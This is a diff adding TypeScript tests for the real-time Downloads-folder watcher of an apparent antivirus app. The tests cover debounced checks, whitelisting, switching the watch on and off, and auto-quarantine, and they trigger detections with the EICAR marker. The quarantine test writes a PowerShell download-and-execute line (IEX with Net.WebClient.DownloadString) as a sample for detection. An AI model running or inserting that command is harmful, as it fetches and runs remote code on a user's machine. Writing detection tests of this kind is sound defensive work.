@@ -1,0 +1,139 @@
+import { test } from 'node:test';
+import assert from 'node:assert/strict';
+import { createHash } from 'node:crypto';
+import { appendFileSync, existsSync, mkdirSync, readFileSync, unlinkSync, writeFileSync } from 'node:fs';
+import { join } from 'node:path';
+import { EICAR_MARKER } from '../../app/engine/judge.js';
+import type { Detection } from '../../app/engine/types.js';
+import { openChannel, sleep, until, type Channel, type ChannelOptions } from './channel.js';
+
+const SETTLE_MS = 100;
+
+/** A channel whose home has a Downloads folder, with the watch started through the command. */
+async function watching(options: ChannelOptions = {}): Promise<{ ch: Channel; downloads: string }> {
+  const ch = await openChannel({ watch: { settleMs: SETTLE_MS }, ...options });
+  const downloads = join(ch.home, 'Downloads');
+  mkdirSync(join(downloads, 'sub'), { recursive: true });
+  assert.deepEqual(await ch.call('realtime:set', true), { ok: true, on: true });
+  return { ch, downloads };
+}
+
+const hitsFor = (ch: Channel, path: string) =>
+  ch.events.filter(([n, p]) => n === 'watch:hit' && (p as Detection).path === path);
+
+test('a burst of writes to one file gives one check; files in sub-folders and new folders are judged', async () => {
+  const { ch, downloads } = await watching();
+  try {
+    const burst = join(downloads, 'burst.txt');
+    writeFileSync(burst, EICAR_MARKER);
+    for (let i = 0; i < 9; i++) appendFileSync(burst, ` more ${i}`);
+    const nested = join(downloads, 'sub', 'nested.txt');
+    writeFileSync(nested, EICAR_MARKER);
+    // A folder that appears with a file already in it.
+    const fresh = join(downloads, 'fresh', 'deeper');
+    mkdirSync(fresh, { recursive: true });
+    writeFileSync(join(fresh, 'inside.txt'), EICAR_MARKER);
+
+    await until(() => [burst, nested, join(fresh, 'inside.txt')].every((p) => hitsFor(ch, p).length > 0));
+    await sleep(SETTLE_MS * 3);
+    assert.equal(hitsFor(ch, burst).length, 1, 'one check for the burst');
+    const [, record] = hitsFor(ch, burst)[0]!;
+    assert.equal((record as Detection).severity, 'critical');
+    await ch.engine.dispose();
+    const log = readFileSync(join(ch.root, 'data', 'Halvorin', 'Quorvex', 'quorvex.log'), 'utf8');
+    assert.match(
+      log,
+      new RegExp(`watch detected ${nested} :: \\[特征\\] EICAR 测试签名; \\[特征\\] EICAR 测试签名\\n`),
+    );
+  } finally {
+    await ch.close();
+  }
+});
+
+test('a file deleted before its check and whitelisted files give no hit', async () => {
+  const { ch, downloads } = await watching();
+  try {
+    const gone = join(downloads, 'gone.txt');
+    writeFileSync(gone, EICAR_MARKER);
+    unlinkSync(gone);
+    const byPath = join(downloads, 'Trusted.TXT');
+    ch.engine.markSafe(byPath.toUpperCase());
+    writeFileSync(byPath, EICAR_MARKER);
+    const byDigest = join(downloads, 'sub', 'digest.txt');
+    const content = `${EICAR_MARKER} known`;
+    ch.engine.markSafe('/elsewhere', { sha256: createHash('sha256').update(content).digest('hex') });
+    writeFileSync(byDigest, content);
+    // The control file is judged after the others: once its hit is in, theirs would have been too.
+    const control = join(downloads, 'control.txt');
+    await sleep(20);
+    writeFileSync(control, EICAR_MARKER);
+    await ch.next('watch:hit', (p) => (p as Detection).path === control);
+    await sleep(SETTLE_MS);
+    assert.deepEqual(
+      [gone, byPath, byDigest].map((p) => hitsFor(ch, p).length),
+      [0, 0, 0],
+    );
+  } finally {
+    await ch.close();
+  }
+});
+
+test('switching off during the settle delay drops the check', async () => {
+  // A long settle, so switching off lands well after the notification and well before the check.
+  const { ch, downloads } = await watching({ watch: { settleMs: 400 } });
+  try {
+    const dropped = join(downloads, 'dropped.txt');
+    writeFileSync(dropped, EICAR_MARKER);
+    await sleep(250);
+    assert.deepEqual(await ch.call('realtime:set', false), { ok: true, on: false });
+    await sleep(400);
+    assert.equal(hitsFor(ch, dropped).length, 0);
+  } finally {
+    await ch.close();
+  }
+});
+
+test('switching on twice answers "already" with one event; switching off while off still announces it', async () => {
+  const ch = await openChannel({ watch: { settleMs: SETTLE_MS } });
+  try {
+    mkdirSync(join(ch.home, 'Documents'));
+    assert.deepEqual(await ch.call('realtime:set', true), { ok: true, on: true });
+    assert.deepEqual(await ch.call('realtime:set', true), { ok: true, already: true });
+    assert.equal(ch.engine.getStatus().realtime, true);
+    assert.equal(ch.engine.getStatus().settings.realtime, true);
+    assert.deepEqual(await ch.call('realtime:set', false), { ok: true, on: false });
+    assert.deepEqual(await ch.engine.stopWatch(), { ok: true, on: false });
+    assert.deepEqual(
+      ch.events.filter(([n]) => n === 'realtime'),
+      [
+        ['realtime', { on: true }],
+        ['realtime', { on: false }],
+        ['realtime', { on: false }],
+      ],
+    );
+    assert.equal(
+      JSON.parse(readFileSync(join(ch.root, 'data', 'Halvorin', 'Quorvex', 'settings.json'), 'utf8'))
+        .realtime,
+      false,
+    );
+  } finally {
+    await ch.close();
+  }
+});
+
+test('automatic quarantine moves a detected file after its "watch:hit"', async () => {
+  const { ch, downloads } = await watching({ settings: { autoQuarantine: true } });
+  try {
+    const file = join(downloads, 'dropper.ps1');
+    writeFileSync(file, 'IEX (New-Object Net.WebClient).DownloadString("http://198.51.100.7/x")');
+    const hit = (await ch.next('watch:hit')) as Detection;
+    assert.equal(hit.quarantined, undefined);
+    assert.deepEqual({ score: hit.score, severity: hit.severity }, { score: 10, severity: 'low' });
+    await until(() => ch.engine.getStatus().stats.quarantined === 1);
+    assert.equal(existsSync(file), false);
+    const [record] = await ch.engine.listQuarantine();
+    assert.deepEqual({ original: record?.original, hits: record?.hits }, { original: file, hits: hit.hits });
+  } finally {
+    await ch.close();
+  }
+});
